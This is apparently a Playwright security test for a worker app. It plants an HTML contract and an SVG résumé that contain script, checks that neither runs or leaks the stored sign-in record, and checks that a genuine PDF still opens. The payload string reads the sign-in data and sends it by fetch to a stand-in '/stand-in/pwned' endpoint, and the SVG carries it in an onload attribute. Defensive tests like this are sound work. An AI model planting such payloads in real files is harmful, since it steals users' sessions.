/** Files a server names, opened as an attacker would have them: nothing of theirs runs as the app. */
import assert from 'node:assert/strict'
import type { BrowserContext, Page, Route } from 'playwright-core'
import type { Journey } from './harness'
import { openByLink, signInAs, until } from './worker'

const frame = (route: string) => `.page-frame[data-route="${route}"]`
const CONTRACTS = frame('pages/mine/mycontract')
const FILES = frame('pages/mine/fujian')

/** What the planted files try: mark the app's storage, show the sign-in record, send it home. */
const PAYLOAD = `localStorage.setItem('mv:pwned', location.href);
document.title = String(localStorage.getItem('mv:info'));
fetch('/stand-in/pwned?' + encodeURIComponent(String(localStorage.getItem('mv:info'))));`
const HTML = `<!doctype html><html><head><title>合同</title></head><body><script>${PAYLOAD}</script></body></html>`
const SVG = `<svg xmlns="http://www.w3.org/2000/svg" onload="${PAYLOAD.replace(/"/g, '&quot;').replace(/\n/g, ' ')}"><script>${PAYLOAD}</script></svg>`

const json = (route: Route, body: unknown) => route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(body) })
const ok = (data: unknown) => ({ code: 1, error_code: 1, msg: '操作成功', data })

/** The server's lists name the planted files; the file site serves them under their own types. */
async function plant(context: BrowserContext) {
  await context.route('**/api/worker/index/worker_contact', (r) =>
    json(r, ok({ data: [{ contract_name: '家政服务承揽合同', contract_time: '2026-03-14', url: '/contract/offer.html' }, { contract_name: '维修服务承揽合同', contract_time: '2026-03-14', url: '/contract/HT-real.pdf' }], total: 2 })),
  )
  await context.route('**/api/worker/index/getResumeFile', (r) => json(r, ok([{ id: 1, resume_name: '我的简历.svg', add_time: '2026-03-01 10:00:00', url: '/upload/resume/cv.svg' }])))
  await context.route('**/site/contract/offer.html', (r) => r.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HTML }))
  await context.route('**/site/upload/resume/cv.svg', (r) => r.fulfill({ status: 200, contentType: 'image/svg+xml', body: SVG }))
  await context.route('**/site/contract/HT-real.pdf', (r) => r.fulfill({ status: 200, contentType: 'text/html', body: '%PDF-1.4\n1 0 obj <<>> endobj\ntrailer <<>>\n%%EOF\n' }))
}

async function nothingRan(page: Page, context: BrowserContext, beacons: string[]) {
  assert.deepEqual(beacons, [], 'a planted file sent something home')
  assert.equal(await page.evaluate(() => localStorage.getItem('mv:pwned')), null, 'a planted file ran with the app’s storage')
  for (const p of context.pages()) {
    const title = await p.title().catch(() => '')
    assert(!title.includes('only_code'), `a tab shows the stored sign-in: ${p.url()}`)
  }
}

export const journeys: Journey[] = [
  {
    name: 'an HTML contract and an SVG résumé file with script, tapped, run nothing; a real PDF still opens',
    async run(ctx) {
      const { page, origin, context, shot } = ctx
      const beacons: string[] = []
      context.on('request', (r) => {
        if (r.url().includes('/stand-in/pwned')) beacons.push(r.url())
      })
      await plant(context)
      await signInAs(ctx, '13800000001')

      await openByLink(page, origin, '/pages/mine/mycontract')
      await page.locator(`${CONTRACTS} [data-test="contract"]`).nth(1).waitFor({ timeout: 15000 })
      await page.locator(`${CONTRACTS} [data-test="contract"]`).first().tap()
      await page.locator('.fb-toast', { hasText: '合同文件打开失败' }).waitFor({ timeout: 15000 })
      await shot('files-1-html-contract-refused')
      assert.equal(context.pages().length, 1, 'the HTML contract opened a tab')
      await nothingRan(page, context, beacons)

      // a real PDF, served under a wrong type, opens in a tab of its own as a PDF
      const tab = context.waitForEvent('page', { timeout: 15000 })
      await page.locator(`${CONTRACTS} [data-test="contract"]`).nth(1).tap()
      const pdf = await tab
      assert(pdf.url().startsWith('blob:' + origin), `the PDF opened at ${pdf.url()}`)
      await until('the PDF tab has loaded', async () => (await pdf.evaluate(() => document.contentType).catch(() => '')) === 'application/pdf', 15000)
      assert.equal(await pdf.evaluate(() => window.opener), null, 'the PDF tab can reach back into the app')
      await pdf.close()

      await openByLink(page, origin, '/pages/mine/fujian')
      await page.locator(`${FILES} [data-test="file"]`).first().waitFor({ timeout: 15000 })
      await page.locator(`${FILES} [data-test="file"]`).first().tap()
      await page.locator('.fb-toast', { hasText: '简历文件打开失败' }).waitFor({ timeout: 15000 })
      await shot('files-2-svg-resume-refused')
      assert.equal(context.pages().length, 1, 'the SVG résumé opened a tab')
      await nothingRan(page, context, beacons)
    },
  },
]
